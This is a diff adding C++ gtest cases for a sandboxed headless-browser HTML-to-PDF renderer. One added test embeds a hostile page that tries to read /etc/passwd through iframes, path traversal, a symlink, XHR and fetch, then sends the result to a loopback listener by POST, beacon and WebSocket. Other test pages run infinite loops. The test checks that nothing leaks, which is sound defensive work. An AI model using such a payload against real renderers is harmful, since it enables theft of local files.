@@ -1,9 +1,17 @@
 #include "printing/TrabajoImpresion.h"
 
+#include <arpa/inet.h>
 #include <gtest/gtest.h>
+#include <netinet/in.h>
 #include <stdlib.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
+#include "platform/Escritorio.h"
 #include "support/Entorno.h"
+#include "support/Huerfanos.h"
+#include "support/Proceso.h"
 #include "support/Variable.h"
 
 namespace orvendal {
@@ -79,6 +87,110 @@ TEST(TrabajoImpresion, TheBrowserGetsNoPasswordNoFileAccessAndNoNetwork) {
     ASSERT_NE(perfil, std::string::npos);
     const std::string carpeta = argumentos.substr(perfil + 16, argumentos.find('\n', perfil) - perfil - 16);
     EXPECT_FALSE(fs::exists(carpeta)) << carpeta;
+}
+
+}  // namespace
+}  // namespace orvendal
+
+namespace orvendal {
+namespace {
+
+// A listener on loopback that a hostile page would send what it read to.
+struct Escucha {
+    Escucha() {
+        fd = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
+        sockaddr_in dir{};
+        dir.sin_family = AF_INET;
+        dir.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t largo = sizeof dir;
+        ::bind(fd, reinterpret_cast<sockaddr*>(&dir), sizeof dir);
+        ::listen(fd, 64);
+        ::getsockname(fd, reinterpret_cast<sockaddr*>(&dir), &largo);
+        puerto = ntohs(dir.sin_port);
+    }
+    ~Escucha() { ::close(fd); }
+    // Whether anything connected: it would wait in the accept queue.
+    bool alcanzada() const {
+        int c = ::accept4(fd, nullptr, nullptr, SOCK_CLOEXEC);
+        if (c >= 0) ::close(c);
+        return c >= 0;
+    }
+    int fd;
+    int puerto = 0;
+};
+
+struct PaginaHostil : ::testing::Test {
+    PaginaHostil() {
+        pruebas::adoptarHuerfanos();
+        fs::create_directories(carpeta);
+    }
+    std::string pdfATexto(const fs::path& pdf) { return pruebas::ejecutar({"pdftotext", pdf.string(), "-"}).salida; }
+    pruebas::DirectorioTemporal t;
+    const fs::path raiz = t.ruta() / "Orvendal";
+    const fs::path carpeta = raiz / "57-2026" / "archivos" / "boletines" / "P1";
+    Escucha escucha;
+};
+
+TEST_F(PaginaHostil, ReadsNoLocalFileAndSendsNothing) {
+    ASSERT_TRUE(buscarNavegador()) << "no chromium-headless-shell or chromium on PATH";
+    const std::string destino = "127.0.0.1:" + std::to_string(escucha.puerto);
+    fs::create_symlink("/etc/passwd", carpeta / "enlace.txt");
+    ASSERT_EQ(::mkfifo((carpeta / "tubo.png").c_str(), 0600), 0);  // an image that never answers
+    pruebas::escribir(carpeta / "1001.html",
+                      "<html><body><p>PAGINA HOSTIL</p>"
+                      "<iframe src=\"file:///etc/passwd\"></iframe>"
+                      "<iframe src=\"../../../../../../../../etc/passwd\"></iframe>"
+                      "<iframe src=\"enlace.txt\"></iframe>"
+                      "<img src=\"tubo.png\"><img src=\"http://" +
+                          destino +
+                          "/imagen.png\">"
+                          "<link rel=\"stylesheet\" href=\"http://localhost:" +
+                          std::to_string(escucha.puerto) +
+                          "/e.css\">"
+                          "<script>var robado = '';"
+                          "try { var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
+                          "  robado = x.responseText; } catch (e) {}"
+                          "fetch('file:///etc/passwd').then(function(r) { return r.text(); })"
+                          "  .then(function(t) { robado += t; }).catch(function() {});"
+                          "fetch('http://" +
+                          destino +
+                          "/robar', {method: 'POST', body: 'x' + robado}).catch(function() {});"
+                          "navigator.sendBeacon('http://" +
+                          destino +
+                          "/baliza', 'x');"
+                          "try { new WebSocket('ws://" +
+                          destino +
+                          "/'); } catch (e) {}"
+                          "document.write('<p>FIN DEL GUION ' + robado.length + '</p>');"
+                          "</script></body></html>");
+    const fs::path pdf = t.ruta() / "hostil.pdf";
+    auto hecho = renderizarPdf(carpeta / "1001.html", pdf, {.raiz = raiz, .limite = std::chrono::seconds(60)});
+    ASSERT_TRUE(hecho.ok()) << hecho.error().motivo;
+    const std::string texto = pdfATexto(pdf);
+    EXPECT_NE(texto.find("PAGINA HOSTIL"), std::string::npos) << texto;
+    EXPECT_NE(texto.find("FIN DEL GUION 0"), std::string::npos) << texto;
+    EXPECT_EQ(texto.find("root:"), std::string::npos) << texto;
+    EXPECT_FALSE(escucha.alcanzada());
+    EXPECT_EQ(pruebas::procesosQueQuedan(), std::vector<std::string>{});
+}
+
+TEST_F(PaginaHostil, AnEndlessPageEndsAtItsTimeWithNothingLeft) {
+    ASSERT_TRUE(buscarNavegador()) << "no chromium-headless-shell or chromium on PATH";
+    struct Caso {
+        const char* pagina;
+    };
+    for (const Caso& c : {Caso{"<html><body>x<script>while (true) {}</script></body></html>"},
+                          Caso{"<html><body>x<script>setTimeout(function() { while (true) {} }, 10);</script>"}}) {
+        pruebas::escribir(carpeta / "1002.html", c.pagina);
+        std::string perfiles;
+        auto hecho = renderizarPdf(carpeta / "1002.html", t.ruta() / "bucle.pdf",
+                                   {.raiz = raiz, .limite = std::chrono::seconds(3)});
+        ASSERT_FALSE(hecho.ok()) << c.pagina;
+        EXPECT_NE(hecho.error().motivo.find("la pagina no termino a tiempo"), std::string::npos)
+            << hecho.error().motivo;
+        EXPECT_FALSE(fs::exists(t.ruta() / "bucle.pdf"));
+        EXPECT_EQ(pruebas::procesosQueQuedan(), std::vector<std::string>{}) << c.pagina;
+    }
 }
 
 }  // namespace
